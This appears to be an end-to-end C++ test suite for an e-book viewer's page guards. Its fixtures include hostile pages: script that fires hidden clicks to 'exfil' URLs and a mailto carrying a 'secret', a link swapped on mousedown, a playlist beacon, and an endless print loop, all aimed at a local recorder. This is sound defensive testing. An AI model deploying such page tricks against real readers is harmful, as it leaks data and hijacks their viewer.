// What a page can make the viewer do besides showing it. Each test opens a book made to attack its
// reader next to a listener on 127.0.0.1 that writes down every TCP connection and UDP datagram
// (an HTTP log would miss a connection that sends nothing), with strace on every process of the
// viewer as a second witness, and runs the same book once in a viewer built without the page guards
// to show that what the guards stop is real:
// - one real click hands at most one address to the desktop, the link under the pointer, and only
//   after the reader said yes (Enter on the focused link the same); a page's script clicks, a link
//   changed on mousedown and a refused question hand over nothing;
// - no process of the viewer connects anywhere or asks DNS anything, for the page or for a click
//   (WebKit's own look-aheads: preconnect on a click, rel=preconnect, DNS prefetching);
// - the book's music is only ever MP3 audio: a playlist named bgmusic.mp3 fetches nothing and a
//   video opens no window of its own, and the reader is told the file is not playable;
// - a page opens no print dialog and never takes the screen, and the window closes when asked
//   while the page's script is busy printing;
// - the web process's sandbox holds the book's working folder and nothing else of the home (its
//   caches are below that folder, not in the user's cache folder).
#include <algorithm>
#include <regex>
#include <set>
#include <sstream>

#include "tests/e2e/E2EDesktop.h"

namespace folio::e2e {
namespace {

const std::string kBlue = "0,0,255";
const std::string kGreen = "0,255,0";
const std::string kRed = "255,0,0";

// The window title of the book packed as name; boxes the viewer shows carry name itself.
std::string Title(const std::string& name) { return "Title of " + name; }

std::string Config(const std::string& name, const std::string& music) {
    return "getguid={6A6E0000-0000-4000-8000-0000000000" + std::to_string(10 + name.size()) + "}\r\nbgmusic=" + music +
           "\r\n[config]\r\nname=" + Title(name) + "\r\ncopyright=0\r\nwidth=900\r\nheight=720\r\n";
}

// Three links, 400x150 each: A (blue, top) the reader clicks and says yes to, B (green) whose
// address the page changes on mousedown, C (yellow) to a host that would need DNS, asked and
// refused. Every click on the page also makes the page click six links of its own (five web
// addresses and a mail address) at once and one more from a timer.
std::string ClickingPage(const std::string& web) {
    std::string page =
        "<!DOCTYPE html><html><head><meta charset=\"utf-8\">"
        "<link rel=\"preconnect\" href=\"WEB/\"><link rel=\"dns-prefetch\" href=\"//dns-prefetch.probe.invalid\">"
        "<style>body { margin: 0; } #a, #b, #c { position: fixed; left: 0; width: 400px; height: 150px; display: block; }</style>"
        "</head><body>"
        "<a id=\"a\" href=\"WEB/the-link-under-the-pointer\" ping=\"WEB/ping\" style=\"top:0;background:rgb(0,0,255)\">A</a>"
        "<a id=\"b\" href=\"WEB/shown-before-mousedown\" style=\"top:200px;background:rgb(0,255,0)\">B</a>"
        "<a id=\"c\" href=\"http://click.probe.invalid/c\" style=\"top:400px;background:rgb(255,255,0)\">C</a>"
        "<script>\n"
        "function follow(href) { var a = document.createElement('a'); a.href = href; document.body.appendChild(a); a.click(); }\n"
        "document.addEventListener('click', function (event) { if (!event.isTrusted) return;"
        " for (var i = 0; i < 5; ++i) follow('WEB/exfil?d=' + i);"
        " follow('mailto:reader@probe.invalid?body=secret');"
        " setTimeout(function () { follow('WEB/exfil-from-a-timer'); }, 300); }, true);\n"
        "document.getElementById('b').addEventListener('mousedown', function () { this.href = 'WEB/swapped-on-mousedown'; });\n"
        "</script></body></html>";
    return std::regex_replace(page, std::regex("WEB"), web);
}

// A page that asks for full screen on a click (cell at 0,0 turns red when it got it, green when
// refused) and then prints for ever.
const char* const kPrintingPage =
    "<!DOCTYPE html><html><body style=\"margin:0;background:rgb(0,0,255)\">"
    "<div id=\"cell\" style=\"position:fixed;left:0;top:0;width:80px;height:80px;background:rgb(128,128,128)\"></div>"
    "<script>\n"
    "function mark(colour) { document.getElementById('cell').style.background = colour;"
    " setTimeout(function () { for (;;) window.print(); }, 1500); }\n"
    "document.addEventListener('fullscreenchange', function () { if (document.fullscreenElement) mark('rgb(255,0,0)'); });\n"
    "document.addEventListener('fullscreenerror', function () { mark('rgb(0,255,0)'); });\n"
    "document.addEventListener('click', function () {"
    " var p = document.documentElement.requestFullscreen ? document.documentElement.requestFullscreen() : null;"
    " if (p && p.catch) p.catch(function () { mark('rgb(0,255,0)'); });"
    " if (!document.documentElement.requestFullscreen) mark('rgb(0,255,0)'); });\n"
    "</script></body></html>";

class PageGuardTest : public DesktopTest {
protected:
    void SetUp() override {
        DesktopTest::SetUp();
        if (IsSkipped()) return;
        InstallBrowserStandIn();
        traced_ = !Capture("command -v strace").empty();
        if (traced_)
            launcher_ =
                "strace -f -qq -e trace=connect,sendto,sendmsg,sendmmsg -o " + Quote(temp_ / "strace.log") + " ";
    }

    // Starts the connection recorder for at most the test's length and returns its port.
    std::string StartRecorder() {
        Background("python3 " + Quote(fs::path(FOLIO_SOURCE_DIR) / "tests/e2e/connection_recorder.py") + " " +
                   Quote(temp_ / "recorder.port") + " " + Quote(temp_ / "recorder.log") + " 200 >/dev/null 2>&1");
        std::string port;
        WaitFor([&] { return !(port = ReadText(temp_ / "recorder.port")).empty(); }, 20s);
        EXPECT_FALSE(port.empty()) << "the connection recorder did not start";
        return port;
    }

    std::string Recorded() { return ReadText(temp_ / "recorder.log"); }

    // The viewer's calls that name an internet address (TCP connections, DNS questions, datagrams).
    std::string NetworkCalls() {
        if (!traced_) return "";
        return Capture("grep -E 'sa_family=AF_INET6?' " + Quote(temp_ / "strace.log") + " | head -20");
    }

    std::string Opened() { return ReadText(temp_ / "opened-by-the-desktop.txt"); }

    fs::path Book(const std::string& name, const std::string& music, const std::string& page, const std::string& viewer,
                  const std::string& musicFile = "") {
        const fs::path source = temp_ / (name + "-source");
        WriteText(source / "config.ini", Config(name, music));
        WriteText(source / "index.html", page);
        if (!musicFile.empty()) WriteText(source / "bgmusic.mp3", musicFile);
        return Pack(source, name, viewer);
    }

    // The titles of the visible windows on the display that carry one, other than those given.
    std::set<std::string> OtherWindows(const std::set<std::string>& known) {
        std::istringstream titles(X("sh -c " + Quote("for w in $(xdotool search --onlyvisible --name '' 2>/dev/null);"
                                                     " do xdotool getwindowname $w; done")));
        std::set<std::string> others;
        for (std::string title; std::getline(titles, title);) {
            // The window of a book may carry its title with blanks around it.
            title.erase(0, title.find_first_not_of(' '));
            title.erase(title.find_last_not_of(' ') + 1);
            if (!title.empty() && !known.count(title)) others.insert(title);
        }
        return others;
    }

    // Points at (x, y) of the window, lets the page see the pointer rest there, and clicks.
    void ClickAt(const std::string& window, int x, int y) {
        X("xdotool mousemove --window " + window + " " + std::to_string(x) + " " + std::to_string(y));
        std::this_thread::sleep_for(700ms);
        X("xdotool click 1");
    }

    // Whether the viewer's window is there and shows colour at (x, y) of its page.
    bool Shown(Viewer& reader, int x, int y, const std::string& colour) {
        return !reader.window.empty() && WaitForPixel(reader.window, x, y, colour) == colour;
    }

    bool traced_ = false;
};

TEST_F(PageGuardTest, OneRealClickOffersOnlyTheLinkUnderThePointerAndNothingReachesTheNetwork) {
    const std::string web = "http://127.0.0.1:" + StartRecorder();
    Viewer reader = Start(Book("clicking-book", "0", ClickingPage(web), FOLIO_VIEWER_BIN), Title("clicking-book"));
    ASSERT_TRUE(Shown(reader, 200, 75, kBlue));

    // Enter on the link with the focus (A, the first) asks once; no keeps it in the book.
    X("xdotool mousemove --window " + reader.window + " 600 600 key Tab");
    std::this_thread::sleep_for(500ms);
    X("xdotool key Return");
    EXPECT_TRUE(Answer("Escape")) << "no question for the reader's Enter on a link";
    EXPECT_FALSE(Answer("Escape", 3s)) << "a second address was offered for one press of Enter";
    EXPECT_EQ(Opened(), "");

    // A: one question, for the link under the pointer; yes hands exactly that address over.
    ClickAt(reader.window, 200, 75);
    EXPECT_TRUE(Answer("alt+y")) << "no question for the reader's click";
    EXPECT_FALSE(Answer("Escape", 3s)) << "a second address was offered for one click";
    EXPECT_TRUE(WaitFor([&] { return !Opened().empty(); }, 20s));
    EXPECT_EQ(Opened(), web + "/the-link-under-the-pointer\n");

    // B: the page changed the address on mousedown; nothing is offered.
    ClickAt(reader.window, 200, 275);
    EXPECT_FALSE(Answer("Escape", 3s)) << "an address the page put in on mousedown was offered";
    // C: asked, and no: nothing is handed over, and its host is not looked up.
    ClickAt(reader.window, 200, 475);
    EXPECT_TRUE(Answer("Escape")) << "no question for the reader's click";
    // C again, and the reader closes the window instead of answering: the program ends.
    ClickAt(reader.window, 200, 475);
    EXPECT_TRUE(WaitFor([&] { return Windows("Confirm") == 1; }, 10s)) << "no question for the reader's click";
    CloseAndWait(reader);

    EXPECT_EQ(Opened(), web + "/the-link-under-the-pointer\n");
    EXPECT_EQ(Recorded(), "") << "the viewer connected to the listener";
    EXPECT_EQ(NetworkCalls(), "") << "the viewer made network calls";
}

// The same page without the guards: the click connects to the link's host before anything is
// decided, the page's rel=preconnect connects at load, and one click offers the page's own
// addresses too. Closing the window ends the questions still waiting.
TEST_F(PageGuardTest, WithoutThePageGuardsTheSameClicksReachTheNetworkAndOfferTheScriptsAddresses) {
    const std::string web = "http://127.0.0.1:" + StartRecorder();
    Viewer reader =
        Start(Book("clicking-book", "0", ClickingPage(web), FOLIO_UNGUARDED_VIEWER_BIN), Title("clicking-book"));
    ASSERT_TRUE(Shown(reader, 200, 75, kBlue));
    ClickAt(reader.window, 200, 75);
    int questions = 0;
    while (questions < 3 && Answer("Escape", 5s)) ++questions;
    EXPECT_GT(questions, 1) << "one click offered one address only";
    EXPECT_TRUE(WaitFor([&] { return Recorded().find("tcp") != std::string::npos; }, 10s))
        << "no connection was recorded";
    CloseAndWait(reader);
    if (traced_) {
        EXPECT_NE(NetworkCalls(), "") << "no network call was traced";
    }
}

// What a book may put in its "bgmusic.mp3" for the viewer to play.
struct MusicCase {
    const char* name;
    std::string (*content)(const std::string& web);
    bool fetches;  // what a player taking any plug-in does with it: fetch from the web, or show a window
};

std::string Playlist(const std::string& web) {
    return "#EXTM3U\n#EXT-X-VERSION:3\n#EXT-X-TARGETDURATION:10\n#EXTINF:10,\n" + web +
           "/beacon-from-bgmusic/book-opened/seg0.ts\n#EXT-X-ENDLIST\n";
}

// Two seconds of grey 320x240 video in the YUV4MPEG2 format (4:2:0, one header line per frame).
std::string Video(const std::string&) {
    std::string video = "YUV4MPEG2 W320 H240 F25:1 Ip A1:1 C420jpeg\n";
    for (int frame = 0; frame < 50; ++frame) video += "FRAME\n" + std::string(320 * 240 * 3 / 2, '\x80');
    return video;
}

class MusicGuardTest : public PageGuardTest, public ::testing::WithParamInterface<MusicCase> {
protected:
    std::string Name() const { return std::string("music-") + GetParam().name; }

    Viewer OpenMusicBook(const std::string& viewer, const std::string& web) {
        return Launch(Book(Name(), "1", "<html lang=\"zh-CN\"><body style=\"background:rgb(0,0,255)\"></body></html>",
                           viewer, GetParam().content(web)));
    }
};

// The music starts as the window is first shown; the reader is told at once that it is not
// playable (a box titled with the program's name, in the book's language, Chinese, for a reader
// whose locale names none), and the book opens without it.
TEST_P(MusicGuardTest, MusicThatIsNotMp3IsRefusedWithAMessageAndNeitherFetchesNorShowsAnything) {
    const std::string port = StartRecorder();
    Viewer reader = OpenMusicBook(FOLIO_VIEWER_BIN, "http://127.0.0.1:" + port);
    EXPECT_TRUE(WaitFor([&] { return Windows(Name()) == 1; }, 30s)) << "no message about the music";
    // Every box the viewer shows is echoed on its standard error; GStreamer's reason stays its own.
    const std::string log = ReadText(temp_ / "viewer.log");
    const std::size_t said = log.find("folio: “bgmusic.mp3”不是可播放的 MP3 音频：");
    EXPECT_NE(said, std::string::npos) << log;
    if (said != std::string::npos) {
        const std::string box = log.substr(said, log.find('\n', said) - said);
        EXPECT_EQ(box.find(temp_.string()), std::string::npos) << "the box named a path of this machine: " << box;
    }
    std::this_thread::sleep_for(2s);
    EXPECT_EQ(OtherWindows({Name(), Title(Name())}), std::set<std::string>{})
        << "a window besides the book's and its message";
    X("xdotool search --onlyvisible --name " + Quote("^" + Name() + "$") + " windowfocus --sync key Return");
    ASSERT_TRUE(FindWindow(reader, Title(Name())));
    EXPECT_EQ(WaitForPixel(reader.window, 400, 400, kBlue), kBlue) << "the book did not open without its music";
    CloseAndWait(reader);
    EXPECT_EQ(Recorded(), "") << "the music connected to the listener";
    EXPECT_EQ(NetworkCalls(), "") << "the viewer made network calls";
}

TEST_P(MusicGuardTest, WithoutThePageGuardsTheMusicPlayerFetchesOrShowsIt) {
    const std::string port = StartRecorder();
    Viewer reader = OpenMusicBook(FOLIO_UNGUARDED_VIEWER_BIN, "http://127.0.0.1:" + port);
    bool fetched = false, shown = false;
    WaitFor(
        [&] {
            fetched = Recorded().find("GET /beacon-from-bgmusic/") != std::string::npos;
            shown = !OtherWindows({Name(), Title(Name())}).empty();
            return fetched || shown;
        },
        20s);
    if (GetParam().fetches) {
        EXPECT_TRUE(fetched) << "the playlist fetched nothing; recorded:\n" << Recorded();
    } else {
        EXPECT_TRUE(shown) << "the video showed nothing";
    }
    // The player gives up on the playlist after a while and says so; then the book opens.
    ASSERT_TRUE(WaitFor(
        [&] {
            if (Windows(Name()) > 0)
                X("xdotool search --onlyvisible --name " + Quote("^" + Name() + "$") +
                  " windowfocus --sync key Return");
            reader.window = X("xdotool search --onlyvisible --name " + Quote(Title(Name())) + " 2>/dev/null | head -1");
            return !reader.window.empty();
        },
        60s));
    CloseAndWait(reader);
}

INSTANTIATE_TEST_SUITE_P(Files, MusicGuardTest,
                         ::testing::Values(MusicCase{"playlist", Playlist, true}, MusicCase{"video", Video, false}),
                         [](const auto& testInfo) { return std::string(testInfo.param.name); });

TEST_F(PageGuardTest, Mp3MusicPlaysWithoutAMessage) {
    const fs::path tone = temp_ / "tone.mp3";
    int status = 0;
    Capture("sox -q -n -r 22050 -c 1 " + Quote(tone) + " synth 3 sine 440", &status);
    ASSERT_EQ(status, 0) << "sox could not make the music";
    Viewer reader = Start(Book("music-mp3", "1", "<html><body></body></html>", FOLIO_VIEWER_BIN, ReadText(tone)),
                          Title("music-mp3"));
    ASSERT_FALSE(reader.window.empty());
    std::this_thread::sleep_for(3s);
    EXPECT_EQ(Windows("music-mp3"), 0) << "a message came with the music";
    CloseAndWait(reader);
}

// The folders below the test's home that the sandbox of a web process of this test shows.
std::set<std::string> SandboxMountsBelow(const fs::path& home) {
    const std::string pids = Capture("pgrep -x WebKitWebProces");
    std::istringstream list(pids);
    std::set<std::string> mounts;
    for (std::string pid; std::getline(list, pid);) {
        std::istringstream table(ReadText("/proc/" + pid + "/mountinfo"));
        std::set<std::string> mine;
        for (std::string line; std::getline(table, line);) {
            std::istringstream fields(line);
            std::string id, parent, device, root, point;
            fields >> id >> parent >> device >> root >> point;
            if (point.rfind(home.string() + "/", 0) == 0) mine.insert(point.substr(home.string().size() + 1));
        }
        mounts.insert(mine.begin(), mine.end());
    }
    return mounts;
}

TEST_F(PageGuardTest, WebProcessSandboxShowsNothingOfTheHomeButTheWorkingFolder) {
    if (Capture("bwrap --ro-bind / / --unshare-all --die-with-parent true >/dev/null 2>&1 && echo yes") != "yes")
        GTEST_SKIP() << "bubblewrap cannot run here";
    WriteText(temp_ / "cache/some-other-app/notes.txt", "another program's cache\n");
    Viewer reader = Start(
        Book("sandboxed-book", "0", "<html><body style=\"background:rgb(0,0,255)\"></body></html>", FOLIO_VIEWER_BIN),
        Title("sandboxed-book"));
    ASSERT_TRUE(Shown(reader, 400, 400, kBlue));
    const std::set<std::string> mounts = SandboxMountsBelow(temp_);
    ASSERT_FALSE(mounts.empty()) << "no web process of this test shows its working folder";
    // The working folder (data/book/NAME), its website data and caches below it, and nothing else.
    const std::string books = "data/book/";
    const auto working =
        std::find_if(mounts.begin(), mounts.end(), [&](const std::string& m) { return m.rfind(books, 0) == 0; });
    ASSERT_NE(working, mounts.end()) << "the working folder is not in the sandbox";
    const std::string folder = working->substr(0, working->find('/', books.size()));
    for (const std::string& mount : mounts)
        EXPECT_TRUE(mount == folder || mount.rfind(folder + "/", 0) == 0) << mount << " is in the sandbox";
    CloseAndWait(reader);
}

TEST_F(PageGuardTest, PageNeitherPrintsNorTakesTheScreenAndTheWindowClosesWhileItTries) {
    Viewer reader = Start(Book("printing-book", "0", kPrintingPage, FOLIO_VIEWER_BIN), Title("printing-book"));
    ASSERT_TRUE(Shown(reader, 400, 400, kBlue));
    ClickAt(reader.window, 400, 400);
    EXPECT_EQ(WaitForPixel(reader.window, 40, 40, kGreen), kGreen) << "full screen was not refused";
    std::this_thread::sleep_for(3s);  // the page is printing by now
    EXPECT_EQ(Windows("Print"), 0) << "a print dialog opened";
    EXPECT_EQ(X("xdotool getwindowgeometry " + reader.window + " | grep Geometry"), "  Geometry: 900x720");
    // The viewer and the page's process, busy printing, end at once (strace, which the viewer runs
    // under, ends with the last of them). A bound far above the 0.4 s it takes keeps a loaded
    // machine from failing the test; a page process left spinning took 20 s and more.
    const auto asked = std::chrono::steady_clock::now();
    CloseAndWait(reader);
    EXPECT_LT(std::chrono::steady_clock::now() - asked, 8s) << "the page's process outlived the window";
}

// Without the guards the page gets the screen and a print dialog, and that dialog keeps the
// program running after its window was closed.
TEST_F(PageGuardTest, WithoutThePageGuardsThePagePrintsAndTakesTheScreen) {
    Viewer reader =
        Start(Book("printing-book", "0", kPrintingPage, FOLIO_UNGUARDED_VIEWER_BIN), Title("printing-book"));
    ASSERT_TRUE(Shown(reader, 400, 400, kBlue));
    ClickAt(reader.window, 400, 400);
    EXPECT_EQ(WaitForPixel(reader.window, 40, 40, kRed), kRed) << "the page did not get the screen";
    EXPECT_TRUE(WaitFor([&] { return Windows("Print") > 0; }, 20s)) << "no print dialog";
    Capture("DISPLAY=" + display_ + " python3 " + Quote(fs::path(FOLIO_SOURCE_DIR) / "tests/e2e/close_window.py") +
            " " + reader.window);
    std::this_thread::sleep_for(3s);
    EXPECT_TRUE(Running(reader)) << "the print dialog no longer holds the program";
}

}  // namespace
}  // namespace folio::e2e
